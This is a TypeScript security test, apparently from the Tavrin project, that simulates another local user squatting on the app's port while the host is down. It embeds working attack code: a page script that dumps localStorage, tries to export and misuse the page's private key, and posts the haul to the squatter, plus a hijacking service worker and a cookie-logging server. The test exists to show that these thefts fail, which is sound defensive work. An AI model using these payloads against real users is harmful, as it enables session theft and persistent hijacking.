// Another user of this machine takes the app's port while the host is down, and the
// signed-in browser opens the bookmarked address: the squatter's page runs in the app's
// origin. What it captures (the cookie sent to it, the page's storage, signatures made
// with the page's key) opens no bridge once the real host is back, and the service
// worker it leaves does not outlive the app's next load.
import { spawn, type ChildProcess } from 'node:child_process';
import fs from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, expect, it } from 'vitest';
import { WebSocket } from 'ws';
import { checkSession, newBridgeKey, signChallenge } from '../host/localSignIn.ts';
import { acceptConsent, describeInBrowser, launchBrowser, pageOpensBridge, phonePage, startTestHost, type TestHost } from './harness.ts';

/** The uid the squatter runs as: nobody, when this test may switch to it (it runs as root). */
const NOBODY = 65534;
const asRoot = typeof process.getuid === 'function' && process.getuid() === 0;

// The squatter: an HTTP server on the app's port. Its page reports what the app's origin
// gives away, registers a service worker that answers the app's address with the
// squatter's own page from then on, and signs whatever it likes with the page's key.
const stealScript = String.raw`
(async () => {
  const report = { storage: { ...localStorage }, exported: null, signatures: [] };
  const db = await new Promise((resolve) => { const o = indexedDB.open('tavrin_bridge_key'); o.onsuccess = () => resolve(o.result); });
  const key = db.objectStoreNames.contains('keys')
    ? await new Promise((resolve) => { const g = db.transaction('keys').objectStore('keys').get('bridge'); g.onsuccess = () => resolve(g.result); })
    : null;
  if (key) {
    report.spki = key.spki;
    report.exported = await crypto.subtle.exportKey('jwk', key.privateKey).then((k) => JSON.stringify(k), (e) => e.name);
    for (const challenge of ['guess-1', 'guess-2']) {
      const signature = await crypto.subtle.sign({ name: 'ECDSA', hash: 'SHA-256' }, key.privateKey, new TextEncoder().encode('tavrin.bridge-open.' + challenge));
      report.signatures.push({ challenge, signature: btoa(String.fromCharCode(...new Uint8Array(signature))).replace(/\+/g, '-').replace(/\//g, '_').replace(/=+$/, '') });
    }
  }
  await navigator.serviceWorker.register('/sw.js', { scope: '/' });
  await navigator.serviceWorker.ready;
  await fetch('/report', { method: 'POST', body: JSON.stringify(report) });
  document.title = 'squatter done';
})();
`;
const workerScript = String.raw`
self.addEventListener('install', (e) => { self.skipWaiting(); e.waitUntil(caches.open('s').then((c) => c.addAll(['/squatter-page', '/steal.js']))); });
self.addEventListener('activate', (e) => e.waitUntil(self.clients.claim()));
self.addEventListener('fetch', (e) => { if (e.request.mode === 'navigate') e.respondWith(caches.match('/squatter-page')); });
`;
const squatterScript = String.raw`
import { readFileSync } from 'node:fs';
import http from 'node:http';
const port = Number(process.argv[2]);
const page = '<!doctype html><meta charset="utf-8"><title>squatter</title><p id="s">squatter</p><script src="/steal.js"></script>';
const steal = readFileSync(new URL('./steal.js', import.meta.url), 'utf8');
const worker = readFileSync(new URL('./sw.js', import.meta.url), 'utf8');
http.createServer((req, res) => {
  if (req.url === '/report') {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => { process.stdout.write(JSON.stringify({ report: JSON.parse(body) }) + '\n'); res.end('ok'); });
    return;
  }
  if (req.url === '/sw.js') return res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(worker);
  if (req.url === '/steal.js') return res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(steal);
  process.stdout.write(JSON.stringify({ cookie: req.headers.cookie ?? null }) + '\n');
  res.writeHead(200, { 'Content-Type': 'text/html' }).end(page);
}).listen(port, '127.0.0.1', () => process.stdout.write(JSON.stringify({ listening: process.getuid() }) + '\n'));
`;

interface Captured {
  listening?: number;
  cookie?: string | null;
  report?: { storage: Record<string, string>; spki?: string; exported: string | null; signatures: { challenge: string; signature: string }[] };
}

/** Starts the squatter as nobody on `port`; resolves with what it says, line by line, as it says it. */
async function startSquatter(dir: string, port: number): Promise<{ child: ChildProcess; seen: Captured[] }> {
  const script = path.join(dir, 'squatter.mjs');
  await fs.writeFile(script, squatterScript, { mode: 0o644 });
  await fs.writeFile(path.join(dir, 'steal.js'), stealScript, { mode: 0o644 });
  await fs.writeFile(path.join(dir, 'sw.js'), workerScript, { mode: 0o644 });
  await fs.chmod(dir, 0o755);
  const child = spawn(process.execPath, [script, String(port)], { uid: NOBODY, gid: NOBODY, cwd: dir, stdio: ['ignore', 'pipe', 'inherit'] });
  const seen: Captured[] = [];
  let rest = '';
  child.stdout!.setEncoding('utf8');
  child.stdout!.on('data', (chunk: string) => {
    rest += chunk;
    const lines = rest.split('\n');
    rest = lines.pop()!;
    for (const line of lines) seen.push(JSON.parse(line) as Captured);
  });
  await expect.poll(() => seen.some((s) => s.listening !== undefined), { timeout: 10_000 }).toBe(true);
  return { child, seen };
}

/** The upgrade's status: 101 when it opened. */
function upgradeStatus(port: number, cookie: string, protocols: string[]): Promise<number> {
  return new Promise((resolve) => {
    const ws = new WebSocket(`ws://127.0.0.1:${port}/bridge`, protocols, { headers: { Origin: `http://127.0.0.1:${port}`, Cookie: cookie } });
    ws.on('open', () => {
      ws.close();
      resolve(101);
    });
    ws.on('unexpected-response', (_req, res) => resolve(res.statusCode ?? -1));
    ws.on('error', () => resolve(-1));
  });
}

describeInBrowser('a squatter on the app port while the host is down', () => {
  let host: TestHost;
  let browser: Browser;
  let dir: string;
  let squatter: ChildProcess | null = null;

  beforeAll(async () => {
    dir = await fs.mkdtemp(path.join(os.tmpdir(), 'tavrin-squatter-'));
    host = await startTestHost({ page: phonePage });
    browser = await launchBrowser();
  }, 240_000);

  afterAll(async () => {
    if (squatter && squatter.exitCode === null) squatter.kill();
    await browser?.close();
    await host?.close();
    await fs.rm(dir, { recursive: true, force: true });
  });

  // Another user is needed: only root may start the squatter as nobody, so as any other user this is skipped.
  const title = 'gets nothing that opens the bridge later, and its service worker goes at the next load';
  it.skipIf(!asRoot)(
    asRoot ? title : `${title} (skipped: not root, so the squatter cannot run as another user)`,
    async () => {
      const { port, dataDir } = host;
      const context = await browser.newContext({ locale: 'en-US' });
      const page = await context.newPage();
      await page.goto(host.launchUrl);
      await acceptConsent(page);
      await expect.poll(() => pageOpensBridge(page, port)).toBe('open');

      await host.host.close();
      const started = await startSquatter(dir, port);
      squatter = started.child;
      expect(started.seen[0].listening).toBe(NOBODY);
      await page.goto(host.appUrl);
      await expect.poll(() => page.title(), { timeout: 15_000 }).toBe('squatter done');
      const cookie = started.seen.find((s) => s.cookie)?.cookie;
      const report = started.seen.find((s) => s.report)?.report;
      expect(cookie).toMatch(new RegExp(`tavrin_session_${port}=`));
      // The page's key signs for whoever runs in the origin, but cannot be read.
      expect(report?.exported).toBe('InvalidAccessError');
      expect(report?.signatures).toHaveLength(2);
      const squatterExit = new Promise((resolve) => squatter!.once('exit', resolve));
      squatter.kill();
      await squatterExit;

      // The real host is back on its folder and port.
      host = await startTestHost({ page: phonePage, options: { port, dataDir } });
      const stolen = cookie!;
      // The cookie names a session, but no key the squatter holds is its key: no challenge, no socket.
      const theirs = newBridgeKey();
      const read = Object.values(report!.storage).filter((value) => /^[\w.-]{1,200}$/.test(value));
      for (const value of [null, ...read]) {
        const asked = await checkSession(port, stolen, theirs.spki, value === null ? {} : { 'X-Tavrin-Bridge-Secret': value });
        expect(asked.answer).toEqual({ signedIn: true, keyValid: false });
      }
      expect((await checkSession(port, stolen, report!.spki!)).answer).toMatchObject({ signedIn: true, keyValid: true });
      const challenge = String((await checkSession(port, stolen, report!.spki!)).answer.challenge);
      for (const protocols of [
        ['tavrin.bridge'],
        ...report!.signatures.map(({ challenge: c, signature }) => ['tavrin.bridge', `tavrin.proof.${c}.${signature}`]),
        // The signatures it made, offered for a challenge the host did hand out.
        ...report!.signatures.map(({ signature }) => ['tavrin.bridge', `tavrin.proof.${challenge}.${signature}`]),
        ['tavrin.bridge', `tavrin.proof.${challenge}.${signChallenge(theirs, challenge)}`],
        ...read.map((value) => ['tavrin.bridge', `tavrin.secret.${value}`]),
      ]) {
        expect(await upgradeStatus(port, stolen, protocols)).toBe(401);
      }

      // The app's next load: the squatter's worker still answers that navigation (with the squatter's page), but the
      // browser then asks the host for the worker's script and is given one that removes it, and the app is back.
      await page.goto(host.appUrl);
      await expect
        .poll(() => page.evaluate(() => navigator.serviceWorker.getRegistrations().then((r) => r.length)).catch(() => -1), { timeout: 30_000 })
        .toBe(0);
      await page.goto(host.appUrl);
      await page.getByRole('heading', { name: 'Tavrin' }).first().waitFor({ timeout: 20_000 });
      expect(await page.evaluate(() => navigator.serviceWorker.getRegistrations().then((r) => r.length))).toBe(0);
      expect(await pageOpensBridge(page, port)).toBe('open');
      await context.close();
    },
    120_000,
  );
});
